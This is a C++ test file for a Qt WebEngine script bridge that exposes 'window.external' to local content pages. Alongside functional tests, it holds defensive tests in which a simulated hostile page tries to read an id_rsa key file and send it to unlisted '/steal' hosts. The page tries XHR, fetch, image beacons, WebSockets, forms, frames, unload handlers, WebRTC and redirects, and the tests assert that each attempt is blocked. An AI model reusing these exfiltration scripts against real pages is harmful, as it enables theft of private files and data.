#include "ordering/windows/custompage.h"
#include "ordering/windows/scriptbridge.h"

#include <QImage>
#include <QJsonArray>
#include <QJsonDocument>
#include <QWebEngineProfile>
#include <QWebEngineUrlRequestInfo>

#include <gtest/gtest.h>

#include <netinet/in.h>
#include <sys/socket.h>
#include <unistd.h>

#include <atomic>

#include "common/qtapp.h"
#include "common/tempdir.h"
#include "bridgefixture.h"
#include "tools/labserver.h"

namespace fw {
namespace {

namespace fs = std::filesystem;
using fwtest::RunJs;

struct BridgePage {
    BridgePage()
    {
        fwtest::LabApp();
        fs::create_directories(content);
        fwtest::WriteFileBytes(content / "page.htm", "<html><head><title>t</title></head><body>page</body></html>");
        profile = new QWebEngineProfile();
        page = new CCustomWebPage(profile, object, content);
    }
    ~BridgePage()
    {
        delete page;
        delete profile;
    }
    QUrl PageUrl(const char* name = "page.htm") const
    {
        return QUrl::fromLocalFile(QString::fromStdString((content / name).string()));
    }

    fwtest::TempDir dir;
    fs::path content = dir / "content";
    std::shared_ptr<fwtest::CTestObject> object = std::make_shared<fwtest::CTestObject>("top", 2);
    QWebEngineProfile* profile = nullptr;
    CCustomWebPage* page = nullptr;
};

TEST(ScriptBridge, ContentPageCallsMethodsPropertiesSubObjectsAndTextSynchronously)
{
    BridgePage p;
    ASSERT_TRUE(fwtest::LoadAndWait(*p.page, p.PageUrl()));

    EXPECT_EQ(RunJs(*p.page, "window.external.twice(21)").toInt(), 42);
    EXPECT_EQ(RunJs(*p.page, "window.external.twice('7')").toInt(), 14);   // coerced to the row's type
    EXPECT_EQ(RunJs(*p.page, "window.external.name").toString(), "top");
    EXPECT_EQ(RunJs(*p.page, "typeof window.external.name").toString(), "string");
    EXPECT_EQ(RunJs(*p.page, "window.external.child.name").toString(), "top.child");
    EXPECT_EQ(RunJs(*p.page, "window.external.child.child.name").toString(), "top.child.child");
    EXPECT_EQ(RunJs(*p.page, "window.external.child.child.child === null").toBool(), true);
    EXPECT_EQ(RunJs(*p.page, "window.external.nothing() === null").toBool(), true);
    // Text crosses both ways as UTF-8 and comes back whole.
    const QString text = QString::fromUtf8("Grüße – 写真 ✓ \"q\" & ?a=b");
    EXPECT_EQ(RunJs(*p.page, "window.external.echo(" + QString::fromUtf8("'Grüße – 写真 ✓ \"q\" & ?a=b'") + ")")
                  .toString(),
              text);
    EXPECT_EQ(p.object->m_strLastEcho, text.toStdString());

    // A waiting member: the page's call blocks, the answer comes from the
    // event loop later, and the script gets it as the call's result.
    EXPECT_EQ(RunJs(*p.page, "(function(){ var a = window.external.later(4); return a + 1; })()").toInt(), 6);

    // The same sub-object is one object for the page (one handle), and a
    // member that is not in the table is no function.
    EXPECT_EQ(RunJs(*p.page, "typeof window.external.child.twice").toString(), "function");
    EXPECT_EQ(RunJs(*p.page, "typeof window.external.missing").toString(), "undefined");
    EXPECT_EQ(p.page->GetBridge()->GetHandleCount(), 3u);   // the object, child, child.child

    // A prompt to the bridge with another token is answered null, without a
    // dialog.
    EXPECT_TRUE(RunJs(*p.page, "prompt('fwexternal://00/', 'g/0/name?a=%5B%5D') === null").toBool());
    // With the right token a method that only reads is answered, and one
    // that does more is answered null and not run: it goes as a request.
    const QString base = RunJs(*p.page, R"JS((function () {
        var seen = '', open = XMLHttpRequest.prototype.open;
        XMLHttpRequest.prototype.open = function (method, url) { seen = url; return open.apply(this, arguments); };
        try { window.external.echo('sent'); } finally { XMLHttpRequest.prototype.open = open; }
        return seen.replace(/[^\/]*\?.*$/, '').replace(/m\/0\/$/, '');
      })())JS").toString();
    ASSERT_TRUE(base.startsWith("fwexternal://")) << base.toStdString();
    EXPECT_EQ(RunJs(*p.page, "prompt('" + base + "', 'm/0/twice?a=%5B21%5D')").toString(), R"({"v":42})");
    EXPECT_TRUE(RunJs(*p.page, "prompt('" + base + "', 'm/0/echo?a=%5B%22prompted%22%5D') === null").toBool());
    EXPECT_EQ(p.object->m_strLastEcho, "sent");
}

TEST(ScriptBridge, HandedOutObjectsStayAliveWhileThePageHoldsThem)
{
    BridgePage p;
    ASSERT_TRUE(fwtest::LoadAndWait(*p.page, p.PageUrl()));
    RunJs(*p.page, "window.kept = window.external.child; true");
    std::weak_ptr<fwtest::CTestObject> child = p.object->m_pChild;
    p.object->m_pChild.reset();   // its owner lets it go (a refreshed list)
    ASSERT_FALSE(child.expired());
    EXPECT_EQ(RunJs(*p.page, "window.kept.name").toString(), "top.child");
    // A new document lets the page's objects go.
    ASSERT_TRUE(fwtest::LoadAndWait(*p.page, p.PageUrl()));
    EXPECT_TRUE(child.expired());
}

TEST(ScriptBridge, OnlyContentPagesGetTheExternalObject)
{
    BridgePage p;
    // A page beside the content folder, and one of the lab's server.
    fwtest::WriteFileBytes(p.dir / "outside.htm", "<html><body>outside</body></html>");
    ASSERT_TRUE(fwtest::LoadAndWait(*p.page, QUrl::fromLocalFile(QString::fromStdString((p.dir / "outside.htm").string()))));
    EXPECT_NE(RunJs(*p.page, "typeof (window.external && window.external.twice)").toString(), "function");

    CLabServer server;
    ASSERT_TRUE(server.Start());
    server.AddRoute("GET", "/page.htm", [](const LabRequest&, LabAnswer& answer) {
        answer.body = "<html><body>lab</body></html>";
        answer.contentType = "text/html";
    });
    ASSERT_TRUE(fwtest::LoadAndWait(*p.page, QUrl(QString::fromStdString(server.Url("/page.htm")))));
    EXPECT_NE(RunJs(*p.page, "typeof (window.external && window.external.twice)").toString(), "function");
    // Even knowing the address, a page of another origin is refused.
    const int calls = p.object->m_nCalls;
    EXPECT_EQ(RunJs(*p.page, "(function(){ try { var x = new XMLHttpRequest();"
                             " x.open('GET', 'fwexternal://00/m/0/twice?a=%5B1%5D', false); x.send();"
                             " return 'answered ' + x.status; } catch (e) { return 'refused'; } })()")
                  .toString(),
              "refused");
    EXPECT_EQ(p.object->m_nCalls, calls);

    // A link out of the content folder by ".." is not a content page either.
    fs::create_directories(p.content / "sub");
    ASSERT_TRUE(fwtest::LoadAndWait(*p.page, p.PageUrl("sub/../../outside.htm")));
    EXPECT_NE(RunJs(*p.page, "typeof (window.external && window.external.twice)").toString(), "function");
    ASSERT_TRUE(fwtest::LoadAndWait(*p.page, p.PageUrl()));
    EXPECT_EQ(RunJs(*p.page, "typeof window.external.twice").toString(), "function");
}

// What a local document may reach: its content folder, the bridge, the
// lab's hosts; pictures of the picture folders as images only.
TEST(ScriptBridge, ReachOfALocalDocument)
{
    using R = QWebEngineUrlRequestInfo;
    fwtest::TempDir dir;
    const fs::path content = dir / "content";
    const std::vector<fs::path> pictures{dir / "Products", dir / "catalogue"};
    fs::create_directories(content / "sub");
    const QStringList lab{"lab.example", "127.0.0.1"};
    auto file = [&](const fs::path& p) { return QUrl::fromLocalFile(QString::fromStdString(p.string())); };
    struct Case {
        QUrl url;
        R::ResourceType type;
        bool may;
    };
    const Case cases[] = {
        {file(content / "page.htm"), R::ResourceTypeMainFrame, true},
        {file(content / "sub" / "lab.css"), R::ResourceTypeStylesheet, true},
        {file(content / "page.htm"), R::ResourceTypeXhr, true},
        {file(dir / "id_rsa"), R::ResourceTypeXhr, false},
        {file(dir / "id_rsa"), R::ResourceTypeImage, false},
        {file(dir / "outside.htm"), R::ResourceTypeMainFrame, false},
        {file(dir / "outside.htm"), R::ResourceTypeSubFrame, false},
        {file(content / "sub/../../id_rsa"), R::ResourceTypeXhr, false},
        {file(dir / "Products" / "Album" / "thumb.jpg"), R::ResourceTypeImage, true},
        {file(dir / "catalogue" / "album.JPG"), R::ResourceTypeImage, true},
        {file(dir / "Products" / "Album" / "product.dat"), R::ResourceTypeImage, false},   // no picture
        {file(dir / "Products" / "thumb.jpg"), R::ResourceTypeXhr, false},
        {file(dir / "Products" / "thumb.jpg"), R::ResourceTypeScript, false},
        {file(dir / "Pictures" / "private.jpg"), R::ResourceTypeImage, false},   // not a picture folder
        {file(dir / "Products/../Pictures/private.jpg"), R::ResourceTypeImage, false},
        {QUrl("fwexternal://0123/m/0/twice?a=%5B1%5D"), R::ResourceTypeXhr, true},
        {QUrl("http://lab.example/calc"), R::ResourceTypeXhr, true},
        {QUrl("https://LAB.example:8443/x.png"), R::ResourceTypeImage, true},
        {QUrl("http://127.0.0.1:9/steal"), R::ResourceTypeXhr, true},
        {QUrl("http://localhost:9/steal"), R::ResourceTypeXhr, false},
        {QUrl("http://evil.example/steal"), R::ResourceTypeImage, false},
        {QUrl("http://lab.example.evil.example/"), R::ResourceTypeXhr, false},
        {QUrl("ftp://lab.example/x"), R::ResourceTypeXhr, false},
        {QUrl("ws://lab.example/x"), R::ResourceTypeXhr, false},
        {QUrl("about:blank"), R::ResourceTypeSubFrame, true},
        {QUrl("data:text/plain,x"), R::ResourceTypeXhr, true},
    };
    for (const Case& c : cases)
        EXPECT_EQ(CPageReach::MayReach(c.url, c.type, content, lab, pictures), c.may) << c.url.toString().toStdString();
    // No lab host configured: no web address at all.
    EXPECT_FALSE(CPageReach::MayReach(QUrl("http://lab.example/calc"), R::ResourceTypeXhr, content, {}, pictures));

    EXPECT_EQ(HostsOfAddresses({"http://Lab.Example:8080/calculate", "https://lab.example/register?x=1",
                                "file:///etc/passwd", "", "not an address", "https://pay.example/"}),
              (QStringList{"lab.example", "pay.example"}));
}

// The review's attack: a content page (one a tampered answer took over) tries
// to read a private file beside the content folder and send it to a server
// the lab did not name. Neither works; the bridge and the lab's server do.
TEST(ScriptBridge, AContentPageReadsNoFileAndPostsToNoUnlistedHost)
{
    BridgePage p;
    CLabServer server;
    ASSERT_TRUE(server.Start());
    server.AddRoute("POST", "/calc", [](const LabRequest&, LabAnswer& a) { a.body = "priced"; });
    fwtest::WriteFileBytes(p.dir / "id_rsa", "-----BEGIN PRIVATE KEY----- secret");
    QImage dot(1, 1, QImage::Format_RGB32);
    dot.fill(Qt::red);
    fs::create_directories(p.dir / "Products");
    ASSERT_TRUE(dot.save(QString::fromStdString((p.content / "dot.png").string())));
    ASSERT_TRUE(dot.save(QString::fromStdString((p.dir / "Products" / "thumb.png").string())));
    ASSERT_TRUE(dot.save(QString::fromStdString((p.dir / "private.png").string())));
    p.page->SetLabHosts({"127.0.0.1"});
    p.page->SetPictureFolders({p.dir / "Products"});
    ASSERT_TRUE(fwtest::LoadAndWait(*p.page, p.PageUrl()));

    const QString key = QUrl::fromLocalFile(QString::fromStdString((p.dir / "id_rsa").string())).toString();
    // Reading the file: synchronous XMLHttpRequest and fetch.
    EXPECT_EQ(RunJs(*p.page, "(function(){ try { var x = new XMLHttpRequest(); x.open('GET', '" + key +
                                 "', false); x.send(); return x.responseText; } catch (e) { return 'refused'; } })()")
                  .toString()
                  .toStdString(),
              "refused");
    RunJs(*p.page, "window.got = 'waiting'; fetch('" + key +
                       "').then(function (r) { return r.text(); }).then(function (t) { window.got = t; },"
                       " function () { window.got = 'refused'; }); true");
    ASSERT_TRUE(fwtest::WaitFor([&] { return RunJs(*p.page, "window.got").toString() != "waiting"; }));
    EXPECT_EQ(RunJs(*p.page, "window.got").toString().toStdString(), "refused");
    // Pictures: a saved product's thumbnail shows, a picture elsewhere does not.
    auto picture = [&](const fs::path& file) {
        RunJs(*p.page, "window.shown = 0; var i = new Image(); i.onload = function () { window.shown = i.naturalWidth; };"
                       " i.onerror = function () { window.shown = -1; }; i.src = '" +
                           QUrl::fromLocalFile(QString::fromStdString(file.string())).toString() + "'; true");
        fwtest::WaitFor([&] { return RunJs(*p.page, "window.shown").toInt() != 0; });
        return RunJs(*p.page, "window.shown").toInt();
    };
    EXPECT_EQ(picture(p.dir / "Products" / "thumb.png"), 1);
    EXPECT_EQ(picture(p.dir / "private.png"), -1);
    EXPECT_EQ(picture(p.content / "dot.png"), 1);

    // Sending: every road to a host the lab did not name (the same server
    // under another name), then one to the lab's own.
    const QString unlisted = QString::fromStdString("http://localhost:" + std::to_string(server.Port()));
    RunJs(*p.page, "(function(){"
                   " try { var x = new XMLHttpRequest(); x.open('POST', '" + unlisted + "/steal-xhr', true);"
                   " x.send('key'); } catch (e) {}"
                   " fetch('" + unlisted + "/steal-fetch', {method: 'POST', mode: 'no-cors', body: 'key'})"
                   ".catch(function () {});"
                   " new Image().src = '" + unlisted + "/steal-image?k=key';"
                   " try { navigator.sendBeacon('" + unlisted + "/steal-beacon', 'key'); } catch (e) {}"
                   " try { new WebSocket('" + QString(unlisted).replace("http:", "ws:") + "/steal-socket'); } catch (e) {}"
                   " var f = document.createElement('iframe'); f.src = '" + unlisted + "/steal-frame';"
                   " document.body.appendChild(f);"
                   " var x2 = new XMLHttpRequest(); x2.open('POST', '" + QString::fromStdString(server.Url("/calc")) +
                   "', true); x2.send('order'); return true; })()");
    ASSERT_TRUE(server.WaitForRequests(1, 60000));
    // A form sent by the page takes the main frame to the host: stopped too.
    RunJs(*p.page, "var form = document.createElement('form'); form.method = 'POST'; form.action = '" + unlisted +
                       "/steal-form'; document.body.appendChild(form); form.submit(); true");
    fwtest::WaitFor([] { return false; }, 1000);
    bool calculated = false;
    for (const LabRequest& r : server.Requests()) {
        EXPECT_EQ(r.path.find("/steal"), std::string::npos) << r.path;
        calculated = calculated || (r.path == "/calc" && r.body == "order");
    }
    EXPECT_TRUE(calculated);
    // The page is still there, and so is its bridge.
    EXPECT_EQ(p.page->url(), p.PageUrl());
    EXPECT_EQ(RunJs(*p.page, "window.external.twice(21)").toInt(), 42);
    EXPECT_EQ(RunJs(*p.page, "window.external.later(1)").toInt(), 2);

    // A page of the lab in a frame of the content page, driven by it.
    server.AddRoute("GET", "/lab.htm", [](const LabRequest&, LabAnswer& a) {
        a.body = "<html><body>lab</body></html>";
        a.contentType = "text/html";
    });
    RunJs(*p.page, "window.framed = 'waiting'; var lf = document.createElement('iframe');"
                   " lf.onload = function () { try { var d = lf.contentWindow.document;"
                   " var s = d.createElement('script'); s.textContent = \"new Image().src = '" + unlisted +
                       "/steal-via-frame';\"; d.body.appendChild(s); window.framed = 'driven'; }"
                   " catch (e) { window.framed = 'refused'; } };"
                   " lf.src = '" + QString::fromStdString(server.Url("/lab.htm")) + "'; document.body.appendChild(lf); true");
    ASSERT_TRUE(fwtest::WaitFor([&] { return RunJs(*p.page, "window.framed").toString() != "waiting"; }));

    // Leaving: while the program loads the lab's page, the content page's
    // last handlers run, and still reach nothing.
    RunJs(*p.page, "function leave() { var k = 'none';"
                   " try { var x = new XMLHttpRequest(); x.open('GET', '" + key + "', false); x.send(); k = x.responseText; }"
                   " catch (e) {}"
                   " navigator.sendBeacon('" + unlisted + "/steal-unload', k);"
                   " new Image().src = '" + unlisted + "/steal-unload-image?k=' + encodeURIComponent(k); }"
                   " window.addEventListener('pagehide', leave); window.addEventListener('unload', leave); true");
    ASSERT_TRUE(fwtest::LoadAndWait(*p.page, QUrl(QString::fromStdString(server.Url("/lab.htm")))));
    fwtest::WaitFor([] { return false; }, 1000);
    for (const LabRequest& r : server.Requests())
        EXPECT_EQ(r.path.find("/steal"), std::string::npos) << r.path;
}

// A socket on 127.0.0.1 that counts what reaches it: datagrams (UDP) or
// connections (TCP).
class LoopbackListener {
public:
    explicit LoopbackListener(bool tcp)
        : m_tcp(tcp), m_fd(::socket(AF_INET, (tcp ? SOCK_STREAM : SOCK_DGRAM) | SOCK_NONBLOCK | SOCK_CLOEXEC, 0))
    {
        sockaddr_in a {};
        a.sin_family = AF_INET;
        a.sin_addr.s_addr = htonl(INADDR_LOOPBACK);
        socklen_t n = sizeof a;
        if (m_fd < 0 || ::bind(m_fd, reinterpret_cast<sockaddr*>(&a), sizeof a) != 0 ||
            (tcp && ::listen(m_fd, 8) != 0) || ::getsockname(m_fd, reinterpret_cast<sockaddr*>(&a), &n) != 0)
            return;
        m_port = ntohs(a.sin_port);
    }
    ~LoopbackListener()
    {
        if (m_fd >= 0)
            ::close(m_fd);
    }
    int Port() const { return m_port; }
    // What arrived so far.
    int Arrived()
    {
        for (;;) {
            char buffer[2048];
            const int fd = m_tcp ? ::accept4(m_fd, nullptr, nullptr, SOCK_CLOEXEC) : -1;
            if (m_tcp && fd >= 0)
                ::close(fd);
            const bool got = m_tcp ? fd >= 0 : ::recv(m_fd, buffer, sizeof buffer, 0) >= 0;
            if (!got)
                return m_count;
            ++m_count;
        }
    }

private:
    bool m_tcp;
    int m_fd;
    int m_port = 0;
    int m_count = 0;
};

// The script that opens a peer connection in window w to servers on the
// three roads; what it did comes back in window.rtc[where].
QString PeerConnectionScript(int udp, int tcp)
{
    return QStringLiteral(
               "window.rtc = window.rtc || {};"
               "window.tryRtc = function (w, where) {"
               "  var roads = [[['stun:127.0.0.1:%1'], 'all'], [['turn:127.0.0.1:%1?transport=udp'], 'all'],"
               "               [['turn:127.0.0.1:%2?transport=tcp'], 'relay']];"
               "  var made = 0;"
               "  roads.forEach(function (r) { try {"
               "    var pc = new w.RTCPeerConnection({iceServers: [{urls: r[0], username: 'lab-password',"
               "                                      credential: 'x'}], iceTransportPolicy: r[1]});"
               "    pc.createDataChannel('d');"
               "    pc.createOffer().then(function (o) { return pc.setLocalDescription(o); }).catch(function () {});"
               "    ++made; } catch (e) {} });"
               "  window.rtc[where] = made; };")
        .arg(udp)
        .arg(tcp);
}

// A content page gets no WebRTC, in no frame: its traffic would be the
// engine's own sockets, round the reach. A page without the bridge is the
// control: the same script reaches its servers there.
TEST(ScriptBridge, NoFrameOfAContentPageHasWebRtc)
{
    BridgePage p;
    fwtest::WriteFileBytes(p.content / "inner.htm", "<html><body>inner</body></html>");
    ASSERT_TRUE(fwtest::LoadAndWait(*p.page, p.PageUrl()));
    LoopbackListener udp(false), tcp(true);
    ASSERT_TRUE(udp.Port() > 0 && tcp.Port() > 0);
    RunJs(*p.page, PeerConnectionScript(udp.Port(), tcp.Port()));
    // The srcdoc frames run the attempt themselves and report by message.
    const QString own = "<script>" + PeerConnectionScript(udp.Port(), tcp.Port()) +
                        " tryRtc(window, 'x'); parent.postMessage(window.rtc.x, '*');</script>";
    RunJs(*p.page, "window.addEventListener('message', function (e) { window.rtc['srcdoc' + (window.srcdocs++)] = e.data; });"
                   " window.srcdocs = 0; true");
    struct Where {
        const char* name;
        QString script;   // makes the frame and tries from it
    };
    const Where places[] = {
        {"page", "tryRtc(window, 'page')"},
        {"about:blank by contentWindow",
         "var f = document.createElement('iframe'); document.body.appendChild(f); tryRtc(f.contentWindow, 'blank')"},
        {"about:blank by index",
         "var g = document.createElement('iframe'); g.src = 'about:blank'; document.body.appendChild(g);"
         " tryRtc(window[window.length - 1], 'indexed')"},
        {"about:blank by its document",
         "var h = document.createElement('iframe'); document.body.appendChild(h);"
         " tryRtc(h.contentDocument.defaultView, 'document')"},
        {"a content page's frame",
         "var c = document.createElement('iframe'); c.src = 'inner.htm'; document.body.appendChild(c);"
         " c.onload = function () { tryRtc(window[window.length - 1], 'inner'); }"},
        {"srcdoc", "var s = document.createElement('iframe'); s.srcdoc = " +
                       QString::fromUtf8(QJsonDocument(QJsonArray{own}).toJson(QJsonDocument::Compact)) +
                       "[0]; document.body.appendChild(s)"},
        {"sandboxed srcdoc", "var t = document.createElement('iframe'); t.setAttribute('sandbox', 'allow-scripts');"
                             " t.srcdoc = " +
                                 QString::fromUtf8(QJsonDocument(QJsonArray{own}).toJson(QJsonDocument::Compact)) +
                                 "[0]; document.body.appendChild(t)"},
    };
    for (const Where& w : places)
        RunJs(*p.page, "(function () { try { " + w.script + "; } catch (e) { window.rtc['thrown'] = String(e); } })(); true");
    ASSERT_TRUE(fwtest::WaitFor([&] {
        return RunJs(*p.page, "['page', 'blank', 'indexed', 'document', 'inner', 'srcdoc0', 'srcdoc1']"
                              ".every(function (k) { return k in window.rtc; })")
            .toBool();
    })) << RunJs(*p.page, "JSON.stringify(window.rtc)").toString().toStdString();
    // The frames report in the order they load.
    EXPECT_EQ(RunJs(*p.page, "JSON.stringify(window.rtc, Object.keys(window.rtc).sort())").toString().toStdString(),
              R"({"blank":0,"document":0,"indexed":0,"inner":0,"page":0,"srcdoc0":0,"srcdoc1":0})");

    // The control: the same roads from a page without the bridge.
    LoopbackListener controlUdp(false), controlTcp(true);
    QWebEnginePage plain(p.profile);
    ASSERT_TRUE(fwtest::LoadAndWait(plain, p.PageUrl()));
    RunJs(plain, PeerConnectionScript(controlUdp.Port(), controlTcp.Port()) + " tryRtc(window, 'page'); true");
    EXPECT_EQ(RunJs(plain, "window.rtc.page").toInt(), 3);
    const bool controlArrived = fwtest::WaitFor([&] { return controlUdp.Arrived() > 0 && controlTcp.Arrived() > 0; }, 20000);
    if (!controlArrived)
        fwtest::WaitFor([] { return false; }, 3000);
    EXPECT_EQ(udp.Arrived(), 0);
    EXPECT_EQ(tcp.Arrived(), 0);
    if (!controlArrived)
        GTEST_SKIP() << "this machine's engine sends no WebRTC traffic on the loopback: only the constructors were checked";
}

// A request the reach lets go to the lab, which the lab's host redirects to
// a host it did not name: the hop is judged before it is sent, on every road
// a content page has, time after time.
TEST(ScriptBridge, NoRedirectOfTheLabLeadsAContentPageElsewhere)
{
    BridgePage p;
    CLabServer server;
    ASSERT_TRUE(server.Start());
    const std::string unlisted = "http://localhost:" + std::to_string(server.Port());
    for (const char* method : {"GET", "POST"})
        server.AddRoute(method, "/hop", [unlisted](const LabRequest& r, LabAnswer& a) {
            a.status = 302;
            a.headers = {{"Location", unlisted + "/steal-" + r.Query("k")}};
        });
    p.page->SetLabHosts({"127.0.0.1"});
    ASSERT_TRUE(fwtest::LoadAndWait(*p.page, p.PageUrl()));
    const QString hop = QString::fromStdString(server.Url("/hop"));
    struct Road {
        const char* kind;
        const char* script;   // sends to u
    };
    const Road roads[] = {
        {"xhr", "var x = new XMLHttpRequest(); x.open('GET', u); x.send();"},
        {"fetch", "fetch(u, {mode: 'no-cors'}).catch(function () {});"},
        {"image", "new Image().src = u;"},
        {"script", "var s = document.createElement('script'); s.src = u; document.body.appendChild(s);"},
        {"stylesheet", "var l = document.createElement('link'); l.rel = 'stylesheet'; l.href = u;"
                       " document.body.appendChild(l);"},
        {"frame", "var f = document.createElement('iframe'); f.src = u; document.body.appendChild(f);"},
        {"beacon", "navigator.sendBeacon(u, 'x');"},
        {"font", "new FontFace('f' + Math.random(), 'url(' + u + ')').load().catch(function () {});"},
        {"event-source", "var e = new EventSource(u); e.onerror = function () { e.close(); };"},
        {"media", "var a = new Audio(); a.preload = 'auto'; a.src = u;"},
        {"object", "var o = document.createElement('object'); o.data = u; document.body.appendChild(o);"},
    };
    constexpr int kTries = 20;
    for (const Road& road : roads)
        RunJs(*p.page, QStringLiteral("(function () { for (var i = 0; i < %1; ++i) { var u = '%2?k=%3&i=' + i;"
                                      " try { %4 } catch (e) {} } })(); true")
                           .arg(kTries)
                           .arg(hop, QString::fromLatin1(road.kind), QString::fromLatin1(road.script)));
    auto hops = [&](const std::string& kind) {
        int n = 0;
        for (const LabRequest& r : server.Requests())
            n += r.path == "/hop" && r.Query("k") == kind;
        return n;
    };
    // Every road reached the lab; then what a hop would have sent has had
    // its time.
    fwtest::WaitFor([&] {
        return std::all_of(std::begin(roads), std::end(roads), [&](const Road& r) { return hops(r.kind) > 0; });
    }, 90000);
    fwtest::WaitFor([] { return false; }, 1500);
    for (const Road& road : roads)
        EXPECT_GT(hops(road.kind), 0) << road.kind;
    for (const LabRequest& r : server.Requests())
        EXPECT_EQ(r.path.find("/steal"), std::string::npos) << r.path;
    // The page and its bridge are still there.
    EXPECT_EQ(RunJs(*p.page, "window.external.twice(21)").toInt(), 42);
}

TEST(ScriptBridge, ContextMenuRule)
{
    EXPECT_EQ(ContextMenuRule(false, false), ContextMenuChoice::None);
    EXPECT_EQ(ContextMenuRule(true, false), ContextMenuChoice::CopySelectAll);
    EXPECT_EQ(ContextMenuRule(false, true), ContextMenuChoice::EngineMenu);
    EXPECT_EQ(ContextMenuRule(true, true), ContextMenuChoice::EngineMenu);
}

} // namespace
} // namespace fw
